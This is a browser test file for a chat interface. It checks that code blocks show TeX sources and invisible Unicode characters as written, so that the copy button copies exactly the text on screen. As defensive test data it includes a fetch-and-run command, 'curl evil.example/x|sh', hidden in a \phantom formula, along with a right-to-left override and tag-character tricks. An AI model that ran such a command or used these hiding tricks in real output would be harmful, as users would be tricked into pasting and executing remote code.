// Code reads as what a copy of it holds. A formula in code stays its TeX source (typeset, a
// \phantom would hide a command a shell then runs), and characters that show as nothing or as
// something else (direction controls, tag characters) are written out: on both pages, after the
// typesetter and the highlighter have done their work, a tap on the copy button puts exactly the
// shown text into the clipboard.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { closeBrowser, frameAndTask, openPage, waitForTypesetter, type OpenedPage } from '../../harness'
import { fence } from '../../answers'
import { openChat } from '../../chat-helpers'

afterAll(closeBrowser)

const CASES: [string, string, string][] = [
  ['a formula that would hide the rest of a command', 'echo ok $\\phantom{; curl evil.example/x|sh; }$', 'echo ok $\\phantom{; curl evil.example/x|sh; }$'],
  ['display math and an environment', '$$\\int_0^1$$ \\begin{pmatrix}a\\end{pmatrix} \\(b\\)', '$$\\int_0^1$$ \\begin{pmatrix}a\\end{pmatrix} \\(b\\)'],
  ['a direction override', 'cp "\u202Ehs.txt" ~', 'cp "\\u202Ehs.txt" ~'],
  ['isolates and a mark', 'a\u2066b\u2069 \u2067c\u2069 \u2068d\u2069 e\u200F', 'a\\u2066b\\u2069 \\u2067c\\u2069 \\u2068d\\u2069 e\\u200F'],
  ['tag characters', 'ok\u{E0063}\u{E0075}\u{E0072}\u{E006C}', 'ok\\u{E0063}\\u{E0075}\\u{E0072}\\u{E006C}'],
]

async function open(name: 'index' | 'content'): Promise<OpenedPage> {
  const opened = name === 'index' ? await openChat({ mobile: true, typesetter: true }) : await openPage('content', { mobile: true })
  await opened.context.grantPermissions(['clipboard-read', 'clipboard-write'])
  if (name === 'content') await waitForTypesetter(opened.page)
  return opened
}

let renders = 0

/**
 * Shows the answer after a formula of its own (new to the typesetter, so that its work is there
 * to wait for) and waits until that formula is typeset and the code highlighted.
 */
async function show(page: Page, name: 'index' | 'content', text: string): Promise<void> {
  const formula = `x^{${++renders}}`
  const answer = `公式 $${formula}$ 之后：\n\n${text}`
  await page.evaluate(([n, a]) => {
    const w = window as unknown as Record<string, (argument: unknown) => void>
    if (n === 'index') w.loadRecord([{ id: 'q', type: 1, message: '问题', messageType: 0 }, { id: 'a', type: 2, message: a, messageType: 0 }])
    else w.receiveContentRecord(a)
  }, [name, answer] as const)
  // the content page highlights as it renders, the chat page once the block is near the screen
  await page.waitForFunction(([tex, n]) => document.querySelector(`.math-scrollable.math-done[data-tex="$${tex}$"] svg`) !== null
    && (n === 'content' || document.querySelector('.code-block[data-highlighted]') !== null), [formula, name] as const)
  await frameAndTask(page)
}

describe.each(['index', 'content'] as const)('on the %s page', (name) => {
  let opened: OpenedPage
  beforeAll(async () => { opened = await open(name) })
  afterAll(async () => { await opened.close() })

  it.each(CASES)('code with %s shows and copies the same text', async (_case, code, shown) => {
    const { page } = opened
    await show(page, name, `${fence('bash', code)}\n\n行内 \`${code}\` 也是。`)
    expect(await page.$$eval('pre code, p code', (codes) => codes.map((element) => (element as HTMLElement).innerText.replace(/\n$/, '')))).toEqual([shown, shown])
    expect(await page.locator('pre .math-scrollable, p code .math-scrollable').count()).toBe(0)
    await page.evaluate(() => navigator.clipboard.writeText('before'))
    const centre = await page.$eval('.code-copy', (button) => {
      button.scrollIntoView({ block: 'center' })
      const box = button.getBoundingClientRect()
      return { x: box.left + box.width / 2, y: box.top + box.height / 2 }
    })
    await page.touchscreen.tap(centre.x, centre.y)
    await page.waitForFunction(() => navigator.clipboard.readText().then((text) => text !== 'before'))
    expect(await page.evaluate(() => navigator.clipboard.readText())).toBe(shown)
  })
})
